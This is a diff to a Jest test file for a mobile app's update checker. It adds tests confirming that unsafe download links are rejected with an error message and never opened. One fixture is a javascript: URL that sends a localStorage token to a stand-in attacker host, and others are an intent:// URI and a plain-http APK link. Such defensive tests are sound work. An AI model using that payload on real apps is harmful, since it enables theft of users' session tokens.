@@ -21,12 +21,14 @@ jest.mock('@expo/vector-icons/MaterialCommunityIcons', () => {
 const DOWNLOAD = 'https://downloads.example.fi/zovizi-2.1.0.apk';
 const SENTENCE = 'Versio 2.1.0 on pakollinen päivitys. Lataa ja asenna se jatkaaksesi.';
 
-function release(o: { available?: boolean; required?: boolean; notes?: string | null } = {}): AppUpdate {
+function release(
+  o: { available?: boolean; required?: boolean; notes?: string | null; url?: string } = {},
+): AppUpdate {
   return AppUpdate.fromJson({
     version: '2.1.0',
     build: 461500,
     notes: o.notes ?? null,
-    download_url: DOWNLOAD,
+    download_url: o.url ?? DOWNLOAD,
     page_url: 'https://example.fi/zovizi',
     update_available: o.available ?? true,
     update_required: o.required ?? false,
@@ -72,7 +74,10 @@ async function runCheck(answer: Answer, opts: { leaveBeforeAnswer?: boolean } = 
         }),
     ),
   };
-  const done = UpdateChecker.check({ overlay, urlLauncher, isMounted: () => shown }, api);
+  const done = UpdateChecker.check(
+    { overlay, urlLauncher, serverAddress: 'https://api.norvuzovizi.fi', isMounted: () => shown },
+    api,
+  );
   if (opts.leaveBeforeAnswer) shown = false;
   await act(async () => {
     answerNow();
@@ -140,6 +145,22 @@ describe('UpdateChecker.check', () => {
     await waitFor(() => expect(urlLauncher.requested).toEqual([DOWNLOAD, DOWNLOAD]));
     expect(screen.getByText('Päivitys tarvitaan')).toBeOnTheScreen();
   });
+
+  test.each([
+    ['the banner', false, 'Lataa', 'javascript:fetch("//evil.example/"+localStorage.token)'],
+    ['the required dialog', true, 'Lataa päivitys', 'intent://x#Intent;end'],
+    ['the required dialog', true, 'Lataa päivitys', 'http://downloads.example.fi/app.apk'],
+  ])(
+    'a download link the gate refuses: %s keeps its button, which says so and opens nothing (%s)',
+    async (_, required, action, url) => {
+      const { urlLauncher } = await runCheck(release({ required, url }));
+      fireEvent.press(await screen.findByText(action));
+      expect(
+        await screen.findByText('Palvelimen antama latauslinkki ei kelpaa, eikä sitä avattu.'),
+      ).toBeOnTheScreen();
+      expect(urlLauncher.requested).toEqual([]);
+    },
+  );
 
   test('a launcher that fails is not reported and leaves the dialog', async () => {
     const { urlLauncher } = await runCheck(release({ required: true }));
